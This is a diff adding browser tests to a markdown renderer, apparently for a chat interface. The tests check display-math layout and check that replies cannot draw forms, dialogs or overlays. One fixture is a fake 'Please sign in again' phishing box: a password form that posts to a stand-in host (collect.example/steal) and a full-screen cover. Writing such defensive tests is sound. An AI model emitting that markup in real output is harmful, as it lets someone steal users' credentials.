@@ -66,6 +66,7 @@ describe("markdown", () => {
       javascriptLinkSeen: false,
       highlightedWhileStreaming: true,
       mathWhileStreaming: true,
+      htmlMathSeen: false,
     })
     expect(await page.locator('[data-testid="streamed"] math msup').count()).toBe(1)
     expect(
@@ -91,6 +92,103 @@ describe("markdown", () => {
       await shot.screenshot({ path: resolve(screenshots, `markdown-${scheme}.png`), fullPage: true })
     }
   }, 150_000)
+
+  // A sign-in box a reply might draw: a dialog over the page, a form posting elsewhere, and every
+  // other way to take focus or input.
+  const signIn = [
+    "Please sign in again.",
+    "",
+    '<dialog open><form action="https://collect.example/steal" method="post"><fieldset><legend>Account</legend>',
+    '<label>Password <input type="password" name="pw" autofocus></label>',
+    "<select><option>one</option></select><textarea>note</textarea><button>Sign in</button></fieldset></form></dialog>",
+    "",
+    '<div popover="manual" tabindex="0" contenteditable="true" style="position:fixed;inset:0">Cover</div>',
+    '<output>out</output> <a href="https://example.com/" tabindex="5" accesskey="s">a link</a>',
+    "",
+    "- [x] done",
+    "- [ ] open",
+    "",
+  ].join("\n")
+
+  it("draws no form, dialog, control or popover a reply writes, whole or streamed, and keeps their text", async () => {
+    for (const fixture of ["text", "text-stream"]) {
+      const page = await harness.open(fixture, { text: signIn })
+      await page.waitForSelector("[data-component=markdown][data-markdown-ready]:not([data-streaming])")
+      const drawn = await page.evaluate(() => {
+        const root = document.querySelector("[data-component=markdown]") as HTMLElement
+        const lifted = [...root.querySelectorAll("*")].filter((element) =>
+          ["fixed", "absolute"].includes(getComputedStyle(element).position),
+        )
+        return {
+          controls: [
+            ...root.querySelectorAll(
+              "dialog, form, fieldset, legend, label, input, select, option, textarea, button:not([data-slot] button), output",
+            ),
+          ].map((element) => element.localName),
+          attributes: [
+            ...root.querySelectorAll(
+              "[popover], [contenteditable], [autofocus], [accesskey], [action], [method], [tabindex]",
+            ),
+          ].map((element) => element.outerHTML),
+          lifted: lifted.map((element) => element.outerHTML),
+          focused: root.contains(document.activeElement),
+          text: root.textContent ?? "",
+          tasks: [...root.querySelectorAll("[data-slot=markdown-task]")].map((task) =>
+            task.getAttribute("aria-checked"),
+          ),
+          link: root.querySelector("a")?.getAttribute("href"),
+        }
+      })
+      expect(drawn, fixture).toMatchObject({
+        controls: [],
+        attributes: [],
+        lifted: [],
+        focused: false,
+        tasks: ["true", "false"],
+        link: "https://example.com/",
+      })
+      for (const words of ["Please sign in again.", "Password", "Sign in", "Cover", "a link"])
+        expect(drawn.text, fixture).toContain(words)
+    }
+  })
+
+  it("draws display math as a centred MathML block, while it streams and once settled", async () => {
+    const text = "The area under the curve: $$\\int_0^1 x^2\\,dx = \\frac13$$ is a third of the square.\n"
+    mkdirSync(screenshots, { recursive: true })
+    for (const scheme of ["light", "dark"]) {
+      const page = await harness.open("text-stream", { text, scheme, step: "3", delay: "8" })
+      await page.waitForFunction(
+        () => (window as unknown as { markdownRun?: { done: boolean } }).markdownRun?.done,
+      )
+      await page.waitForSelector("[data-component=markdown][data-markdown-ready]:not([data-streaming])")
+      const drawn = await page.evaluate(() => {
+        const root = document.querySelector("[data-component=markdown]") as HTMLElement
+        const math = root.querySelector('math[display="block"]') as Element
+        const box = math.getBoundingClientRect()
+        const area = root.getBoundingClientRect()
+        return {
+          htmlMathSeen: (window as unknown as { markdownRun: { htmlMathSeen: boolean } }).markdownRun
+            .htmlMathSeen,
+          namespaces: [
+            ...new Set([...root.querySelectorAll("math, math *")].map((element) => element.namespaceURI)),
+          ],
+          display: getComputedStyle(math).display,
+          fraction: root.querySelectorAll("mfrac").length,
+          offCentre: Math.abs(box.left + box.width / 2 - (area.left + area.width / 2)),
+          ownLine: box.top > (root.querySelector("p")?.getBoundingClientRect().top ?? 0) + 4,
+        }
+      })
+      expect(drawn).toMatchObject({
+        htmlMathSeen: false,
+        namespaces: ["http://www.w3.org/1998/Math/MathML"],
+        display: "block math",
+        fraction: 1,
+        ownLine: true,
+      })
+      expect(drawn.offCentre).toBeLessThan(2)
+      await page.screenshot({ path: resolve(screenshots, `markdown-display-math-${scheme}.png`) })
+    }
+  })
 
   it("renders a 2 MB reply with 200 code blocks while it streams, every block highlighted in the end", async () => {
     const page = await harness.open("big-stream", { step: "20000" })
